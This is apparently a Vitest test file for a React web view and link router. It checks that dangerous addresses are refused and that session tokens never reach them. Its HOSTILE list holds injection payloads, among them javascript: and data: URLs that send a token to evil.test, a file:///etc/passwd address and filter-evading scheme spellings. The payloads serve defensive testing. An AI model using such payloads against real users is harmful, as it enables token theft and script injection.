// @vitest-environment happy-dom
import { act, cleanup, render, screen } from '@testing-library/react';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { LoginBean } from '@/bean/loginBean';
import { UserInfoManager } from '@/main/common/userInfoManager/UserInfoManager';
import { DioManager } from '@/net/DioManager';
import type { WebDocument } from '@/platform/webView/webContainer';
import { NavigatorState, NavigatorView, Route, navKey } from '@/routes/navigator';
import { BRIDGE_ORIGIN, madeContainers, withBridgeHost } from '@/testing/fakeWebContainer';
import { JumpUtils } from '@/utils/jumpUtils';
import { openOutside } from '@/utils/jumpUrl';
import { KVWebView } from './KVWebView';
import { loadAddress } from './KVWebViewState';

const made = madeContainers;
vi.mock('@/platform/webView/createWebContainer', () => import('@/testing/fakeWebContainer'));

withBridgeHost();

const TOKEN = 'secret-token';

/** Addresses that would run script in, or draw over, the app's own origin. */
const HOSTILE = [
  'javascript:fetch("https://evil.test/?t={token}")',
  'JaVaScRiPt:alert("{token}")',
  '  javascript:alert("{token}")',
  '\u0001\u0008javascript:alert("{token}")',
  'java\tscript:alert("{token}")',
  'vbscript:msgbox("{token}")',
  'data:text/html,<img src="https://evil.test/?t={token}">',
  'DATA:text/html,<script>parent.x="{token}"</script>',
  'blob:https://evil.test/{token}',
  'file:///etc/passwd?{token}',
  'about:blank#{token}',
];

let navigator: NavigatorState;

beforeEach(() => {
  vi.useFakeTimers();
  made.length = 0;
  const user = new LoginBean();
  Object.assign(user, { userId: 42, account: '13800000000', shopCode: 'S01' });
  UserInfoManager._getInstance().setCurrentUserInfo(user);
  DioManager._getInstance().setToken(TOKEN);
  navigator = new NavigatorState((s) => new Route(s, () => <div>{s.name}</div>));
  navigator.push(new Route({ name: 'root', arguments: null }, () => <div>root</div>));
  navKey.currentState = navigator;
});

afterEach(() => {
  cleanup();
  vi.useRealTimers();
  navKey.currentState = null;
});

const flush = () =>
  act(async () => {
    await vi.advanceTimersByTimeAsync(400);
  });

const topArgs = () => navigator.top?.settings.arguments as Record<string, unknown> | undefined;

describe('a hostile address', () => {
  it.each(HOSTILE)('is never loaded by a web view, which shows its error view: %j', async (address) => {
    expect(() => loadAddress(address)).toThrow();
    render(<KVWebView url={address} />);
    await flush();
    expect(made[0].container.loaded).toEqual([]);
    expect(screen.getByText('该页面无法打开，请检查网络~')).toBeTruthy();
  });

  // banners, pop-up buttons, the shop guide and the bridge's "open" hand their link to `to`; pushes and
  // messages to `msgTo`: each opens the web page route without any user value in the address
  it.each(HOSTILE)(
    'reaches the web page route from every entry without a user value: %j',
    async (address) => {
      const link = 'flutter:webViewPage?url=' + encodeURIComponent(address);
      const openers = [
        () => new JumpUtils().to(link, { name: 'banner' }),
        () => new JumpUtils().msgTo({ type: 3, jumpUrl: link, title: 'push' }),
        () => new JumpUtils().msgTo({ jumpType: 2, jumpPath: link, title: 'pop-up' }),
      ];
      for (const open of openers) {
        void open();
        await flush();
        const url = String(topArgs()?.url);
        expect(url).not.toContain(TOKEN);
        expect(url).not.toContain('13800000000');
        expect(() => loadAddress(url)).toThrow();
        navigator.pop();
        await flush();
      }
    },
  );

  it.each(HOSTILE)(
    'followed from a page on the chain’s hosts loads and opens nothing: %j',
    async (address) => {
      const open = vi.spyOn(window, 'open').mockReturnValue(null);
      void navigator.push(
        new Route({ name: 'web', arguments: null }, () => <KVWebView url={BRIDGE_ORIGIN + '/a'} />),
      );
      render(<NavigatorView navigator={navigator} />);
      await flush();
      const { delegate } = made[made.length - 1];
      const chainPage: WebDocument = { id: 'd1', origin: BRIDGE_ORIGIN, url: BRIDGE_ORIGIN + '/a' };
      expect(delegate.onNavigationRequest(address.replace('{token}', ''), chainPage)).toBe(false);
      await flush();
      expect(open).not.toHaveBeenCalled();
      expect(navigator.routes.map((r) => r.name)).toEqual(['root', 'web']);
    },
  );
});

describe('an address a web view loads', () => {
  it.each([BRIDGE_ORIGIN + '/a?x=1', 'HTTP://elsewhere.test/', 'https://elsewhere.test/#f'])(
    'is taken as it stands when it is http(s): %s',
    (address) => {
      expect(loadAddress(address)).toBe(address);
    },
  );
});

describe('the outside opener', () => {
  it.each(HOSTILE.map((a) => a.replace('{token}', '')))(
    'refuses %j without opening a window',
    async (link) => {
      const open = vi.spyOn(window, 'open').mockReturnValue(null);
      await expect(openOutside(link)).rejects.toThrow('无法打开链接：');
      expect(open).not.toHaveBeenCalled();
    },
  );

  it.each(['https://pay.test/a', 'TEL:10086'])('opens %s without opener', async (link) => {
    const open = vi.spyOn(window, 'open').mockReturnValue(null);
    await openOutside(link);
    expect(open).toHaveBeenCalledWith(link, '_blank', 'noopener');
  });
});

describe('user values in a link', () => {
  it.each([
    ['a host page handing on a data page', 'native:page?url=data%3Atext%2Fhtml%2Cx&t={token}'],
    ['a route handing on a script', 'flutter:webViewPage?url=javascript%3Ax&t={token}'],
    ['a route handing on a blank-led script', 'flutter:webViewPage?url=%20JAVASCRIPT%3Ax&t={token}'],
  ])('are not filled for %s', async (_case, link) => {
    expect(await JumpUtils.processUrl(link)).toBe(link.replace('{token}', ''));
  });

  it('are filled for a route handing on a page of the chain', async () => {
    const link = 'flutter:webViewPage?url=' + encodeURIComponent(BRIDGE_ORIGIN + '/a') + '&t={token}';
    expect(await JumpUtils.processUrl(link)).toBe(link.replace('{token}', TOKEN));
  });
});
